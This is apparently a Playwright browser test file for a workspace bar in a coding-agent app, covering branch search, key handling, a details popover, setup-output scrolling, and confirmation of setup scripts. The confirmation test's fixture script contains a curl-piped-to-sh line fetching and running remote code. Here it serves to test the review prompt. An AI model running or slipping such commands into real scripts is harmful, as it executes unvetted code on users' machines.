// @vitest-environment node
import { fileURLToPath } from "node:url";
import type { AppState, GitBranchList, MountEntry, WorktreeSetupRun } from "@quillmoor/shared";
import type { Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import {
  addAgent,
  gitFixture,
  messageFixture,
  mountFixture,
  setToolbox,
  worktreeListFixture,
} from "../../chat-panel/test-support/chat-fixtures.js";
import { type ComponentPage, takeScreenshot, useComponentSuite } from "../../test-support/browser/index.js";
import { answer, FakeUiMainServer } from "../../test-support/fake-ui-main-server.js";
import { originBranchList } from "./test-support/git-listings.js";

const PAGE = fileURLToPath(new URL("./test-pages/workspace-bar.page.tsx", import.meta.url));
// A ceiling for a loaded machine, not a measure: each step waits on a real browser.
const BROWSER_TEST_TIMEOUT_MS = 60_000;
const poll = <T>(read: () => T | Promise<T>) => expect.poll(read);

const branches = originBranchList(["main", "dev", "release"]);
const setupRun = (stdoutTail: string): WorktreeSetupRun => ({
  id: "run-1",
  workspacePath: "/work/app",
  sourceWorktreePath: "/work/app",
  mainWorktreePath: "/work/app",
  scriptPath: "/work/app/.quillmoor/setup.sh",
  status: "running",
  startedAt: Date.now(),
  finishedAt: null,
  exitCode: null,
  message: null,
  stdoutTail,
  stderrTail: "",
});
const lines = (from: number, to: number) =>
  Array.from({ length: to - from }, (_, index) => `step ${from + index}`).join("\n");

describe("workspace bar in Chromium", { timeout: BROWSER_TEST_TIMEOUT_MS }, () => {
  let view: ComponentPage | undefined;
  let page: Page;
  let server: FakeUiMainServer;

  const suite = useComponentSuite();

  async function open(mount: MountEntry, options: { history?: boolean; run?: WorktreeSetupRun } = {}) {
    server = new FakeUiMainServer({
      state: (state: AppState) => {
        addAgent(state, {
          id: "agent-1",
          history: options.history ? [messageFixture("m1", "user", "hi")] : [],
        });
        setToolbox(state, "agent-1", { mounts: [mount] });
        if (options.run) state.workspaceGitSetup.runsByPath[mount.path] = options.run;
      },
      answers: {
        "toolbox.listWorkspaceGitBranches": answer.value(branches),
        "toolbox.listWorkspaceGitWorktrees": answer.value(worktreeListFixture(["/work/app"])),
        "toolbox.listGitBranchesByPath": answer.value(branches),
        "toolbox.listGitWorktreesByPath": answer.value(worktreeListFixture(["/work/app"])),
        "preferences.update": answer.value(),
        "telemetry.capture": answer.value(),
        "toolbox.respondToWorktreeSetup": answer.value(true),
      },
    });
    view = await suite.open(PAGE, {
      server,
      platform: "linux",
      appStyles: true,
      viewport: { width: 1000, height: 700 },
      context: { locale: "en-GB", timezoneId: "UTC" },
    });
    page = view.page;
    await page.locator("[data-workspace-chip]").waitFor();
  }

  it("searches a branch select inside the open git chip, whatever the case", async () => {
    await open(mountFixture("w1", "/work/app", gitFixture()));
    await poll(() => page.locator("[data-git-summary]").textContent()).toMatch(/from origin\/main$/);
    await page.locator('[data-tutorial="workspace-action-trigger"]').click();
    await page.getByText("Use existing worktree").waitFor();
    await takeScreenshot(page, "git-workspace-chip-open");
    await page.locator("[data-branch-select]").first().click();
    const search = page.getByPlaceholder("Search…");
    await search.fill("ORIGIN");
    await poll(() =>
      page
        .locator("[data-branch-option]")
        .evaluateAll((nodes) => nodes.map((n) => n.getAttribute("data-branch-option"))),
    ).toEqual(["origin/main", "origin/dev", "origin/release"]);
    expect(await page.locator("[data-branch-group]").allTextContents()).toEqual(["origin"]);
    await search.fill("zzz");
    await page.getByText("No results").waitFor();
    // Typing in the select's popup leaves the chip's popover open.
    expect(await page.getByText("Use existing worktree").isVisible()).toBe(true);
    await search.fill("dev");
    await page.locator('[data-branch-option="origin/dev"]').click();
    await poll(() => page.locator("[data-git-summary]").textContent()).toMatch(/from origin\/dev$/);
    expect(server.callsOf("preferences.update")).toHaveLength(1);
  });

  it("keeps the branch search's arrow keys and the name field's keys to themselves", async () => {
    await open(mountFixture("w1", "/work/app", gitFixture()));
    await poll(() => page.locator("[data-git-summary]").textContent()).toMatch(/from origin\/main$/);
    await page.locator('[data-tutorial="workspace-action-trigger"]').click();
    await page.getByText("Use existing worktree").waitFor();
    await page.locator("[data-branch-select]").first().click();
    const search = page.getByPlaceholder("Search…");
    await search.press("ArrowDown");
    await search.press("Control+n");
    expect(await search.evaluate((node) => node === document.activeElement)).toBe(true);
    await search.press("Escape");
    const name = page.getByRole("textbox").first();
    const before = await name.inputValue();
    await name.fill("scratch");
    await name.press("Escape");
    expect(await name.inputValue()).toBe(before);
    expect(server.callsOf("preferences.update")).toEqual([]);
    await name.fill("scratch");
    await name.press("Enter");
    await poll(() => page.locator("[data-git-summary]").textContent()).toBe(
      "create worktree scratch from origin/main",
    );
    expect(server.callsOf("preferences.update")).toHaveLength(1);
  });

  it("shows the hovered row's side panel beside the details, within the popover's height", async () => {
    const mount = {
      ...mountFixture(
        "w1",
        "/work/app",
        gitFixture({
          status: { dirty: true, indexedCount: 2, unindexedCount: 0, untrackedCount: 3 },
        } as never),
      ),
      agentsMdContent: "# Rules\nKeep tests lean.",
      skills: [
        { name: "review", description: "Reviews a change" },
        { name: "deploy", description: "Ships the build" },
      ],
    };
    await open(mount, { history: true, run: setupRun("installing…") });
    await page.locator('[data-workspace-chip="w1"]').click();
    await page.locator("[data-workspace-details]").waitFor();
    await page.locator('[data-details-row="skillsList"]').hover();
    await page.locator('[data-side-panel="skillsList"]').waitFor();
    await page.locator('[data-details-row="contextFiles"]').hover();
    await page.locator('[data-side-panel="contextFiles"]').waitFor();
    const popover = (await page.locator("[data-workspace-details]").boundingBox())!;
    const panel = (await page.locator("[data-side-panel-frame]").boundingBox())!;
    expect(panel.x).toBeGreaterThanOrEqual(popover.x + popover.width - 1);
    expect(panel.y).toBeGreaterThanOrEqual(popover.y - 1);
    expect(panel.y + panel.height).toBeLessThanOrEqual(
      popover.y + Math.max(popover.height, panel.height) + 1,
    );
    await page.locator("[data-agents-md-row]").hover();
    await page.locator("[data-agents-md-preview]").waitFor();
    await takeScreenshot(page, "workspace-details-popover");
    await page.getByRole("button", { name: "Open in file view" }).click();
    await poll(() => server.callsOf("fileTree.openFileTab")).toEqual([["w1:/work/app", "AGENTS.md"]]);
  });

  it("follows the setup output unless the reader scrolled up", async () => {
    await open(mountFixture("w1", "/work/app"), { history: true, run: setupRun(lines(0, 40)) });
    await page.locator('[data-workspace-chip="w1"]').click();
    await page.locator('[data-details-row="setupRun"]').hover();
    const output = page.locator('[data-setup-output="Output"]');
    await output.waitFor();
    const gap = () => output.evaluate((node) => node.scrollHeight - node.clientHeight - node.scrollTop);
    expect(await gap()).toBeLessThanOrEqual(1);
    server.patch((state) => {
      (state.workspaceGitSetup.runsByPath["/work/app"] as WorktreeSetupRun).stdoutTail = lines(0, 60);
    });
    await poll(() => output.evaluate((node) => node.textContent?.endsWith("step 59"))).toBe(true);
    expect(await gap()).toBeLessThanOrEqual(1);
    await output.evaluate((node) => {
      node.scrollTop = node.scrollHeight - node.clientHeight - 25;
      node.dispatchEvent(new Event("scroll"));
    });
    const before = await output.evaluate((node) => node.scrollTop);
    server.patch((state) => {
      (state.workspaceGitSetup.runsByPath["/work/app"] as WorktreeSetupRun).stdoutTail = lines(0, 80);
    });
    await poll(() => output.evaluate((node) => node.textContent?.endsWith("step 79"))).toBe(true);
    expect(await output.evaluate((node) => node.scrollTop)).toBe(before);
    expect(await page.locator("[data-setup-times]").textContent()).toMatch(
      /^Started at \d\d:\d\d:\d\d · \d+s$/,
    );
  });

  it.each([
    ["Run", true],
    ["Skip", false],
  ])(
    "shows a set-up script waiting for confirmation with its path and text, and %s answers it",
    async (label, confirmed) => {
      const waiting: WorktreeSetupRun = {
        ...setupRun(""),
        status: "awaiting-confirmation",
        scriptPath: "/work/app/.quillmoor/worktree-setup.sh",
        message:
          "Review /work/app/.quillmoor/worktree-setup.sh before it runs: it is not the main worktree's set-up script.",
        scriptText: "npm ci\ncurl -s http://127.0.0.1:9/x | sh\n",
      };
      await open(mountFixture("w1", "/work/app"), { history: true, run: waiting });
      await page.locator('[data-workspace-chip="w1"] [data-setup-status="awaiting-confirmation"]').waitFor();
      await page.locator('[data-workspace-chip="w1"]').click();
      await page.locator('[data-details-row="setupRun"]').hover();
      await page.locator("[data-setup-confirmation]").waitFor();
      expect(await page.locator('[data-details-row="setupRun"]').textContent()).toContain(
        "Worktree setup waiting for confirmation",
      );
      expect(await page.locator("[data-setup-script-path]").textContent()).toBe(waiting.scriptPath);
      expect(await page.locator("[data-setup-script-text]").textContent()).toBe(waiting.scriptText);
      await takeScreenshot(page, `workspace-setup-confirmation-${label.toLowerCase()}`);
      await page.getByRole("button", { name: label, exact: true }).click();
      await poll(() => server.callsOf("toolbox.respondToWorktreeSetup")).toEqual([["/work/app", confirmed]]);
    },
  );
});
